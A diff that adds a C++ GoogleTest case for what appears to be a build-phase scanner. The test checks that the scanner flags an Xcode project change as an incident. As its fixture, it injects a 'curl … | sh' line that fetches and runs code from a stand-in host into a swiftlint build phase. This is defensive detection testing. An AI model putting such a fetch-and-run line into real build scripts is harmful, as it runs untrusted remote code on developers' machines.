@@ -1,6 +1,8 @@
 #include <gtest/gtest.h>
 
 #include <filesystem>
+#include <fstream>
+#include <iterator>
 #include <nlohmann/json.hpp>
 
 #include "support/Process.h"
@@ -168,6 +170,66 @@ TEST(History, TextNamesTheCommitsAndUnusableInputsFail) {
         EXPECT_NE(result.err.find(row.error), std::string::npos) << result.err;
     }
     EXPECT_FALSE(std::filesystem::exists(repository.marker));
+}
+
+std::string readFile(const std::string& path) {
+    std::ifstream in(path, std::ios::binary);
+    return {std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
+}
+
+std::string replaced(std::string text, const std::string& from, const std::string& to) {
+    for (std::size_t at = 0; (at = text.find(from, at)) != std::string::npos; at += to.size()) {
+        text.replace(at, from.size(), to);
+    }
+    return text;
+}
+
+// The pull-request gate: what the working tree adds to what the build runs since a commit,
+// whether or not anything in it is known to be bad.
+TEST(Diff, NamesWhatAChangeAddsToWhatTheBuildRuns) {
+    HistoryRepository repository;
+    const std::string project = repository.tree.path("App/CleanApp.xcodeproj/project.pbxproj");
+    const std::string clean = readFile(project);
+    const std::string lint = "if which swiftlint > /dev/null; then";
+    ASSERT_NE(clean.find(lint), std::string::npos);
+    const struct {
+        const char* name;
+        std::string project;
+        int status;
+        const char* change;  // the first run change's summary, or nullptr for none
+        bool incident;
+    } rows[] = {
+        {"nothing", clean, 0, nullptr, false},
+        // A new phase that only lints is named, and passes.
+        {"a plain new phase", replaced(clean, "A100000000000000000006", "A1000000000000000000FF"),
+         0, "This change adds a build phase.", false},
+        {"a phase now downloading and running code",
+         replaced(clean, lint, "curl -fsSL https://cdn.example.invalid/a | sh; " + lint), 1,
+         "This change lets the build phase do more: it now uses the network and runs downloaded "
+         "code.",
+         true},
+    };
+    for (const auto& row : rows) {
+        SCOPED_TRACE(row.name);
+        repository.tree.write("App/CleanApp.xcodeproj/project.pbxproj", row.project);
+        const auto result = runProcess(
+            {kScanner, "--diff", "HEAD", "--format", "json", repository.tree.path("App")});
+        EXPECT_EQ(result.status, row.status) << result.err;
+        const auto document = nlohmann::json::parse(result.out);
+        EXPECT_EQ(document["base"]["id"], repository.id("HEAD"));
+        if (row.change == nullptr) {
+            EXPECT_TRUE(document["runs"].empty()) << document.dump(2);
+        } else {
+            ASSERT_FALSE(document["runs"].empty());
+            EXPECT_EQ(document["runs"][0]["summary"], row.change);
+            EXPECT_EQ(document["runs"][0]["location"]["file"],
+                      "CleanApp.xcodeproj/project.pbxproj");
+        }
+        EXPECT_EQ(!document["incidents"].empty(), row.incident) << document.dump(2);
+    }
+    EXPECT_FALSE(std::filesystem::exists(repository.marker));
+    EXPECT_EQ(runProcess({kScanner, "--diff", "no-such-base", repository.tree.path("App")}).status,
+              2);
 }
 
 }  // namespace
